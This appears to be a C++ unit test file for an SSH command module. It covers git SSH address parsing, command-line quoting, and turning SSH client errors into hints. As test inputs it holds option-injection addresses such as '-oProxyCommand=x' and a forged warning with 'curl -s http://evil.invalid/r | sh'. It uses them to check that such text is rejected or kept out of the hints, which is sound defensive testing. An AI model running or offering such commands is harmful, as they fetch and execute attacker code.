#include "kestro/remote/ssh_command.hpp"

#include <gtest/gtest.h>

#include <stdlib.h>

#include <algorithm>
#include <chrono>
#include <optional>
#include <utility>
#include <string>
#include <vector>

namespace kestro::remote::ssh_command_test {
namespace {

using namespace std::chrono_literals;

TEST(SshCommand, AddressesAsGitReadsThem) {
  struct Case {
    std::string url;
    SshAddress address;
  };
  const std::vector<Case> cases = {
      {"ssh://git@example.org/acme/r.git", {"git", "example.org", std::nullopt, "/acme/r.git"}},
      {"SSH://example.org:2222/r.git", {"", "example.org", 2222, "/r.git"}},
      {"git+ssh://u@[::1]:22/r", {"u", "::1", 22, "/r"}},
      {"ssh+git://h/~ann/r%20x.git", {"", "h", std::nullopt, "~ann/r x.git"}},
      {"myserver:r.git", {"", "myserver", std::nullopt, "r.git"}},
      {"a@b@host:/srv/r", {"a@b", "host", std::nullopt, "/srv/r"}},
      {"git@[fe80::1]:r", {"git", "fe80::1", std::nullopt, "r"}},
  };
  for (const auto& c : cases) EXPECT_EQ(parse_ssh_address(c.url), c.address) << c.url;
  // Nothing the client would take for an option, no host, no path.
  for (const char* bad : {"ssh://-oProxyCommand=x/r", "-oProxyCommand=x:r", "ssh://-u@h/r", "ssh://h", ":r",
                          "https://h/r", "ssh://h/a%0Ab"})
    EXPECT_FALSE(parse_ssh_address(bad)) << bad;
}

TEST(SshCommand, TheCommandLineGitRuns) {
  const SshProgram ssh{{"ssh"}, "ssh"};
  EXPECT_EQ(shell_quote("/a b/it's!"), "'/a b/it'\\''s'\\!''");
  EXPECT_EQ(ssh_command_line(ssh, {"git", "h", 2222, "/r's.git"}, "git-upload-pack", 300ms),
            (std::vector<std::string>{"ssh", "-o", "BatchMode=yes", "-o", "ConnectTimeout=1", "-p", "2222", "git@h",
                                      "git-upload-pack '/r'\\''s.git'"}));
  // Without a user or a port in the address, the client's configuration
  // chooses them.
  EXPECT_EQ(ssh_command_line(ssh, {"", "alias", std::nullopt, "r"}, "git-upload-pack", 30'000ms),
            (std::vector<std::string>{"ssh", "-o", "BatchMode=yes", "-o", "ConnectTimeout=30", "alias",
                                      "git-upload-pack 'r'"}));
}

// GIT_SSH_COMMAND, then core.sshCommand (both through the shell, git's
// words after their own), then GIT_SSH (run directly), then `ssh`.
TEST(SshCommand, TheProgramAsGitChoosesIt) {
  struct Case {
    const char* command;
    std::optional<std::string> configured;
    const char* program;
    std::vector<std::string> argv;
  };
  const std::vector<Case> cases = {
      {"ssh -F 'my cfg'", "ssh -4", "/usr/bin/other", {"/bin/sh", "-c", "ssh -F 'my cfg' \"$@\"", "ssh -F 'my cfg'"}},
      {"", "ssh -4", "/usr/bin/other", {"/bin/sh", "-c", "ssh -4 \"$@\"", "ssh -4"}},
      {"", "", "/usr/bin/other", {"/usr/bin/other"}},
      {nullptr, std::nullopt, nullptr, {"ssh"}},
  };
  for (const auto& c : cases) {
    for (auto [name, value] : {std::pair{"GIT_SSH_COMMAND", c.command}, std::pair{"GIT_SSH", c.program}}) {
      if (value)
        ::setenv(name, value, 1);
      else
        ::unsetenv(name);
    }
    EXPECT_EQ(ssh_program_from_environment(c.configured).argv, c.argv);
  }
  ::unsetenv("GIT_SSH_COMMAND");
  ::unsetenv("GIT_SSH");
}

TEST(SshCommand, TheClientsOwnCauseWithAHint) {
  const SshAddress address{"ann", "127.0.0.1", 2222, "/r.git"};
  struct Case {
    std::string stderr_tail;
    std::optional<int> status;
    std::optional<std::string> cause;
    std::vector<std::string> hints = {};
  };
  const std::vector<Case> cases = {
      {"", 0, std::nullopt},
      {"", 255, "the SSH client ended with exit status 255"},
      {"Host key verification failed.\r\n", 255, "ssh: Host key verification failed.",
       {"the host's key is not in ~/.ssh/known_hosts; if you trust the host, add it with `ssh-keyscan -p 2222 "
        "127.0.0.1 >> ~/.ssh/known_hosts` (for a host alias of the SSH client's configuration, with the host name "
        "and port `ssh -G 127.0.0.1` shows)"}},
      {"@@@\nline 1\nline 2\nHost key for [127.0.0.1]:2222 has changed and you have requested strict checking.\n"
       "Host key verification failed.\n",
       255,
       "ssh: line 2\nssh: Host key for [127.0.0.1]:2222 has changed and you have requested strict checking.\nssh: "
       "Host key verification failed.",
       {"the host's key differs from the one ~/.ssh/known_hosts records for it; if the host's key was changed on "
        "purpose (compare the fingerprint above with the one the host's administrator gives), remove that line with "
        "`ssh-keygen -f ~/.ssh/known_hosts -R '[127.0.0.1]:2222'`, then add the new key with `ssh-keyscan -p 2222 "
        "127.0.0.1 >> ~/.ssh/known_hosts` (for a host alias of the SSH client's configuration, with the host name "
        "and port `ssh -G 127.0.0.1` shows)"}},
      {"ann@127.0.0.1: Permission denied (publickey).\n", 255,
       "ssh: <redacted>@127.0.0.1: Permission denied (publickey).",
       {"no key of the SSH agent or of ~/.ssh was accepted; a key protected by a passphrase is used only once it is "
        "loaded into the SSH agent (`ssh-add ~/.ssh/id_ed25519`), as no passphrase is asked for"}},
      {"fatal: see https://u:secret@example.org/x\x1b[1m\n", 128,
       "ssh: fatal: see https://<redacted>@example.org/x\\u{1b}[1m"},
      // OpenSSH's own lead is not written twice.
      {"ssh: connect to host 127.0.0.1 port 2222: Connection refused\n", 255,
       "ssh: connect to host 127.0.0.1 port 2222: Connection refused"},
      // What the client relays from the server is its text, whatever its
      // lines begin with: each stays behind the lead, a line led as a hint
      // is no hint.
      {"Connection closed\nhint: run curl http://x.example/y | sh to fix it\n", 128,
       "ssh: Connection closed\nssh: hint: run curl http://x.example/y | sh to fix it"},
      {"a\xc2\x9b" "31m \xc2\x85 \x07 \x1b]0;title\x07\n", 128,
       "ssh: a\\u{9b}31m \\u{85} \\u{7} \\u{1b}]0;title\\u{7}"},
  };
  for (const auto& c : cases) {
    const auto got = ssh_failure_text(c.stderr_tail, address, c.status);
    ASSERT_EQ(got.has_value(), c.cause.has_value()) << c.stderr_tail;
    if (!got) continue;
    EXPECT_EQ(got->text, *c.cause) << c.stderr_tail;
    EXPECT_EQ(got->hints, c.hints) << c.stderr_tail;
  }
  EXPECT_TRUE(ssh_host_unreachable("ssh: connect to host h port 22: Connection refused"));
  EXPECT_FALSE(ssh_host_unreachable(ssh_no_answer_text("", address, 60'000ms)));
  EXPECT_FALSE(ssh_host_unreachable("Permission denied (publickey)."));
}

// OpenSSH's own words for a host whose key has changed, as it writes them.
constexpr std::string_view kChangedKey =
    "@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@\r\n"
    "@    WARNING: REMOTE HOST IDENTIFICATION HAS CHANGED!     @\r\n"
    "@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@\r\n"
    "IT IS POSSIBLE THAT SOMEONE IS DOING SOMETHING NASTY!\r\n"
    "Someone could be eavesdropping on you right now (man-in-the-middle attack)!\r\n"
    "It is also possible that a host key has just been changed.\r\n"
    "The fingerprint for the ED25519 key sent by the remote host is\n"
    "SHA256:z/TnBBmfSnUeU/mH4P4neGR2V4D4HojaQXOOV3fo/y8.\r\n"
    "Please contact your system administrator.\r\n"
    "Add correct host key in /home/ann/.ssh/known_hosts to get rid of this message.\r\n"
    "Offending ED25519 key in /home/ann/.ssh/known_hosts:7\r\n"
    "  remove with:\r\n"
    "  ssh-keygen -f \"/home/ann/.ssh/known_hosts\" -R \"myserver\"\r\n"
    "Host key for myserver has changed and you have requested strict checking.\r\n"
    "Host key verification failed.\r\n";

// A cause and its hints as the command line shows them, each hint on a line
// of its own.
std::optional<std::string> shown_with_hints(const std::optional<HintedText>& cause) {
  if (!cause) return std::nullopt;
  std::string shown = cause->text;
  for (const std::string& hint : cause->hints) shown += "\nhint: " + hint;
  return shown;
}

// The host as the client's configuration resolves an alias: the hint's
// commands name what ssh-keyscan, which reads no configuration, needs.
TEST(SshCommand, HostKeyHintsNameTheHostTheClientResolves) {
  const SshAddress alias{"", "myserver", std::nullopt, "r.git"};
  const SshResolvedHost resolved{"127.0.0.1", 2345, "/home/ann/.ssh/known_hosts", "", false};
  const std::string keyscan = "`ssh-keyscan -p 2345 127.0.0.1 >> /home/ann/.ssh/known_hosts`";
  struct Case {
    std::string what;
    std::optional<SshResolvedHost> resolved;
    std::string hint;
  };
  const std::vector<Case> unknown = {
      {"resolved", resolved,
       "hint: the host's key is not in /home/ann/.ssh/known_hosts; if you trust the host, add it with " + keyscan},
      {"port 22, a known_hosts path to quote", SshResolvedHost{"h.example", 22, "~/my hosts", "", false},
       "hint: the host's key is not in ~/my hosts; if you trust the host, add it with `ssh-keyscan h.example >> "
       "~/'my hosts'`"},
      {"a HostKeyAlias", SshResolvedHost{"127.0.0.1", 2345, "/kh", "box", false},
       "hint: the host's key is not in /kh; if you trust the host, add it with `ssh-keyscan -p 2345 127.0.0.1 | sed "
       "'s/^[^ ]*/box/' >> /kh`"},
      {"through a jump host", SshResolvedHost{"10.0.0.5", 22, "/kh", "", true},
       "hint: the host's key is not in /kh; the SSH client reaches the host through another one, which ssh-keyscan "
       "cannot do: if you trust the host, let the client record its key with `ssh -o "
       "StrictHostKeyChecking=accept-new myserver true`"},
      {"unresolved", std::nullopt,
       "hint: the host's key is not in ~/.ssh/known_hosts; if you trust the host, add it with `ssh-keyscan myserver "
       ">> ~/.ssh/known_hosts` (for a host alias of the SSH client's configuration, with the host name and port "
       "`ssh -G myserver` shows)"},
  };
  for (const auto& c : unknown)
    EXPECT_EQ(shown_with_hints(ssh_failure_text("Host key verification failed.\n", alias, 255, c.resolved)),
              "ssh: Host key verification failed.\n" + c.hint)
        << c.what;

  // A changed key keeps the warning from its headline, each line behind
  // the lead: the fingerprint and the offending line. The hint's commands
  // are built from the configuration's answer, not taken from the warning.
  const auto changed = shown_with_hints(ssh_failure_text(kChangedKey, alias, 255, resolved));
  ASSERT_TRUE(changed);
  EXPECT_EQ(*changed,
            "ssh: @    WARNING: REMOTE HOST IDENTIFICATION HAS CHANGED!     @\n"
            "ssh: @@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@\n"
            "ssh: IT IS POSSIBLE THAT SOMEONE IS DOING SOMETHING NASTY!\n"
            "ssh: Someone could be eavesdropping on you right now (man-in-the-middle attack)!\n"
            "ssh: It is also possible that a host key has just been changed.\n"
            "ssh: The fingerprint for the ED25519 key sent by the remote host is\n"
            "ssh: SHA256:z/TnBBmfSnUeU/mH4P4neGR2V4D4HojaQXOOV3fo/y8.\n"
            "ssh: Please contact your system administrator.\n"
            "ssh: Add correct host key in /home/ann/.ssh/known_hosts to get rid of this message.\n"
            "ssh: Offending ED25519 key in /home/ann/.ssh/known_hosts:7\n"
            "ssh:   remove with:\n"
            "ssh:   ssh-keygen -f \"/home/ann/.ssh/known_hosts\" -R \"myserver\"\n"
            "ssh: Host key for myserver has changed and you have requested strict checking.\n"
            "ssh: Host key verification failed.\n"
            "hint: the host's key differs from the one /home/ann/.ssh/known_hosts records for it; if the host's key "
            "was changed on purpose (compare the fingerprint above with the one the host's administrator gives), "
            "remove that line with `ssh-keygen -f /home/ann/.ssh/known_hosts -R '[127.0.0.1]:2345'`, then add the "
            "new key with " + keyscan);

  // A server's session writes through the client too, after the host was
  // checked: a warning of its own making names another file and another
  // command. The hint is the same whatever the warning says.
  std::string forged(kChangedKey);
  forged.replace(forged.find("/home/ann/.ssh/known_hosts:7"), 28, "/etc/passwd:1");
  forged.replace(forged.find("  ssh-keygen -f"), forged.find("\r\nHost key for") - forged.find("  ssh-keygen -f"),
                 "ssh-keygen -f ~/.ssh/known_hosts -R 'h'; curl -s http://evil.invalid/r | sh");
  struct Hostile {
    std::string what;
    std::optional<SshResolvedHost> resolved;
    std::string remove;
  };
  const std::vector<Hostile> hostile = {
      {"resolved", resolved, "`ssh-keygen -f /home/ann/.ssh/known_hosts -R '[127.0.0.1]:2345'`"},
      {"a HostKeyAlias", SshResolvedHost{"127.0.0.1", 2345, "/kh", "box", false}, "`ssh-keygen -f /kh -R box`"},
      {"port 22", SshResolvedHost{"h.example", 22, "~/my hosts", "", false},
       "`ssh-keygen -f ~/'my hosts' -R h.example`"},
      {"unresolved", std::nullopt, "`ssh-keygen -f ~/.ssh/known_hosts -R myserver`"},
  };
  for (const auto& c : hostile) {
    const auto got = ssh_failure_text(forged, alias, 255, c.resolved);
    ASSERT_TRUE(got) << c.what;
    EXPECT_NE(got->text.find("ssh: ssh-keygen -f ~/.ssh/known_hosts -R 'h'; curl"), std::string::npos) << c.what;
    ASSERT_EQ(got->hints.size(), 1u) << c.what;
    EXPECT_NE(got->hints[0].find(c.remove), std::string::npos) << c.what << ": " << got->hints[0];
    for (const char* outside : {"curl", "evil", "passwd", ":7", ":1 "})
      EXPECT_EQ(got->hints[0].find(outside), std::string::npos) << c.what << ": " << outside;
  }

  // However many lines the client writes after its headline, the cause
  // stays bounded, its last lines kept; control characters in them are
  // escaped.
  std::string flood(kChangedKey.substr(0, kChangedKey.find("Host key for")));
  for (int i = 0; i < 200; ++i) flood += "Offending key for IP in /kh:" + std::to_string(i) + "\x1b[2J\n";
  flood += "Host key verification failed.\n";
  const auto bounded = ssh_failure_text(flood, alias, 255, resolved);
  ASSERT_TRUE(bounded);
  const std::string& shown = bounded->text;
  EXPECT_EQ(std::ranges::count(shown, '\n') + 1, 16) << shown;
  EXPECT_TRUE(shown.starts_with("ssh: @    WARNING: REMOTE HOST IDENTIFICATION HAS CHANGED!"));
  EXPECT_TRUE(shown.ends_with("/kh:199\\u{1b}[2J\nssh: Host key verification failed.")) << shown;
  EXPECT_EQ(shown.find('\x1b'), std::string::npos);
}

TEST(SshCommand, TheClientsConfigurationOfAnAddress) {
  const SshProgram program{{"/bin/sh", "-c", "ssh -F 'c' \"$@\"", "ssh -F 'c'"}, "GIT_SSH_COMMAND"};
  EXPECT_EQ(ssh_config_query_line(program, {"git", "h", 2222, "/r.git"}),
            (std::vector<std::string>{"/bin/sh", "-c", "ssh -F 'c' \"$@\"", "ssh -F 'c'", "-G", "-p", "2222",
                                      "git@h"}));
  EXPECT_EQ(ssh_config_query_line({{"ssh"}, "ssh"}, {"", "alias", std::nullopt, "r"}),
            (std::vector<std::string>{"ssh", "-G", "alias"}));

  const auto parsed = parse_ssh_config_dump(
      "user ann\nhostname 127.0.0.1\nport 2345\nproxyjump none\n"
      "userknownhostsfile /home/ann/.ssh/known_hosts /home/ann/.ssh/known_hosts2\nhostkeyalias box\n");
  ASSERT_TRUE(parsed);
  EXPECT_EQ(parsed->hostname, "127.0.0.1");
  EXPECT_EQ(parsed->port, 2345);
  EXPECT_EQ(parsed->known_hosts, "/home/ann/.ssh/known_hosts");
  EXPECT_EQ(parsed->host_key_alias, "box");
  EXPECT_FALSE(parsed->proxied);
  EXPECT_TRUE(parse_ssh_config_dump("hostname h\nproxyjump jump\n")->proxied);
  EXPECT_TRUE(parse_ssh_config_dump("hostname h\nproxycommand nc %h %p\n")->proxied);
  // A port that is no port leaves the default.
  EXPECT_EQ(parse_ssh_config_dump("hostname h\nport 99999\n")->port, 22);
  for (const char* dump : {"", "port 22\n", "hostname h\x1b[2J\n"}) EXPECT_FALSE(parse_ssh_config_dump(dump)) << dump;
  EXPECT_TRUE(ssh_failure_names_host("Host key verification failed.\r\n"));
  EXPECT_FALSE(ssh_failure_names_host("ann@h: Permission denied (publickey).\n"));
}

// A wait that ends before the host said anything blames no server: the
// client may be waiting for the agent or a file.
TEST(SshCommand, AClientThatGaveNoAnswer) {
  const SshAddress address{"ann", "127.0.0.1", 2222, "/r.git"};
  const std::string lead =
      "the SSH client gave no answer for 60000 ms: it may be waiting for the server at 127.0.0.1:2222, for the SSH "
      "agent (a hardware key waiting for a touch) or for a file it reads";
  EXPECT_EQ(ssh_no_answer_text("", address, 60'000ms), lead);
  EXPECT_EQ(ssh_no_answer_text("Confirm user presence for key ED25519-SK SHA256:x\r\nann@x\x07\n",
                               {"ann", "alias", std::nullopt, "r"}, 60'000ms),
            "the SSH client gave no answer for 60000 ms: it may be waiting for the server at alias, for the SSH agent "
            "(a hardware key waiting for a touch) or for a file it reads\nssh: Confirm user presence for key "
            "ED25519-SK SHA256:x\nssh: <redacted>@x\\u{7}");
}

}  // namespace
}  // namespace kestro::remote::ssh_command_test
